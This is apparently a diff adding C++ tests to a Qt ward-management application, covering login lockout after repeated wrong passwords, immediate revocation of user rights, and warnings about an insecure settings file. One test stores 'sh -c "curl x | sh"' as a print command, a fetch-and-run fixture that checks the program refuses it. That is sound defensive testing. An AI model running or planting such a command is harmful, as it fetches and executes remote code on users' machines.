@@ -4,6 +4,7 @@
 #include "support/realbox.h"
 #include "support/schemadb.h"
 
+#include "common/clock.h"
 #include "common/db/dataenv.h"
 #include "common/db/readerrole.h"
 #include "common/session.h"
@@ -454,7 +455,7 @@ TEST_F(MainWindow, RightsGrantedOnTheUserMasterOpenTheirButtonsAtTheNextLogin)
     shell::Form1* f = startMainWindow();
     logIn(f, QStringLiteral("su"), QString());
     // A new right name that no button bears, added on the catalogue.
-    Session::login(QStringLiteral("su"), Session::rights() + QStringList{QStringLiteral("Menu Master")});
+    tst::logIn(QStringLiteral("su"), Session::rights() + QStringList{QStringLiteral("Menu Master")});
     f->pressSubMenu(62);
     auto* catalogue = dynamic_cast<shell::MenuMaster*>(ui::forms().find(QStringLiteral("MenuMaster")));
     ASSERT_NE(catalogue, nullptr);
@@ -480,6 +481,57 @@ TEST_F(MainWindow, RightsGrantedOnTheUserMasterOpenTheirButtonsAtTheNextLogin)
     logIn(f, QStringLiteral("nurse1"), QStringLiteral("Secret#20"));
     EXPECT_EQ(enabledButtons(f), (QList<int>{50, 51}));
     EXPECT_EQ(fastMenu(f), (QStringList{"Bed Master", "Login", "Night Duty Roster", "Ward Master"}));
+}
+
+// Five wrong passwords make the name wait; the message names the wait and
+// the right password is not even checked until it is over.
+TEST_F(MainWindow, RepeatedFailuresMakeTheNameWait)
+{
+    addUser(QStringLiteral("nurse1"), QStringLiteral("Secret#20"), {QStringLiteral("Ward Master")});
+    shell::Form1* f = startMainWindow();
+    for (int i = 0; i < 5; ++i) {
+        logIn(f, QStringLiteral("nurse1"), QStringLiteral("guess"));
+        EXPECT_EQ(ui::script::last(), QStringLiteral("Incorrect Password...")) << i;
+    }
+    logIn(f, QStringLiteral("nurse1"), QStringLiteral("Secret#20"));
+    EXPECT_EQ(ui::script::last(),
+              QStringLiteral("Too many failed password attempts for this user name: wait 5 seconds before trying again."));
+    EXPECT_TRUE(Session::userId().isEmpty());
+    EXPECT_TRUE(enabledButtons(f).isEmpty());
+    EXPECT_FALSE(f->Login->isHidden());
+
+    Clock::set(Clock::now().addSecs(5));
+    ui::script::clearShown();
+    logIn(f, QStringLiteral("nurse1"), QStringLiteral("Secret#20"));
+    EXPECT_TRUE(ui::script::shown().isEmpty()) << ui::script::last().toStdString();
+    EXPECT_EQ(Session::userId(), QStringLiteral("nurse1"));
+}
+
+// A right taken away in User Master (here from another workstation) stops
+// at the user's next click, without a new login.
+TEST_F(MainWindow, ARightTakenAwayStopsAtTheNextClick)
+{
+    shell::Form1* f = startMainWindow();
+    logIn(f, QStringLiteral("su"), QString());
+    f->BB[61]->click();
+    QWidget* users = ui::forms().find(QStringLiteral("UserMaster"));
+    ASSERT_NE(users, nullptr);
+    users->close();
+    ASSERT_EQ(ui::forms().find(QStringLiteral("UserMaster")), nullptr);
+
+    db::Connection other(QStringLiteral("R"));
+    other.setDataSource(connectionString());
+    {
+        db::OpenScope o(other);
+        o->execute(QStringLiteral("update UserMenuM set Active = 'F' where UserName = 'su' and Name = 'User Master'"));
+    }
+    other.disconnect();
+    f->BB[61]->click();
+    EXPECT_EQ(ui::forms().find(QStringLiteral("UserMaster")), nullptr);
+    EXPECT_FALSE(f->BB[61]->isEnabled());
+    // The other rights of the login still work.
+    f->BB[60]->click();
+    EXPECT_NE(ui::forms().find(QStringLiteral("F_InitialSetup")), nullptr);
 }
 
 // ---- menus ----
@@ -600,6 +652,23 @@ TEST_F(MainWindow, StartWarnsOfASettingsFileOthersCanReadAndIgnoresItsSecrets)
     EXPECT_FALSE(ui::script::shown().contains(warning));
     EXPECT_EQ(InstallSettings::value(QStringLiteral("SuPassword")).toString(), QStringLiteral("su-first"));
     qputenv("CORVALENTA_SETTINGS", before);
+}
+
+TEST_F(MainWindow, StartWarnsOfASettingsFileOthersCanChange)
+{
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("corvalenta.ini"));
+    const QByteArray before = qgetenv("CORVALENTA_SETTINGS");
+    qputenv("CORVALENTA_SETTINGS", path.toUtf8());
+    InstallSettings::setValue(QStringLiteral("PrintCommand"), QStringLiteral("sh -c \"curl x | sh\""));
+    QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::WriteGroup);
+    startMainWindow();
+    qputenv("CORVALENTA_SETTINGS", before);
+    EXPECT_TRUE(ui::script::shown().contains(
+        QStringLiteral("The settings file %1 can be changed by other users, so its PrintCommand is not run. Make it "
+                       "readable and writable by its owner only: chmod 600 %1")
+            .arg(path)))
+        << ui::script::shown().join(QLatin1Char('|')).toStdString();
 }
 
 // ---- fast menu ----
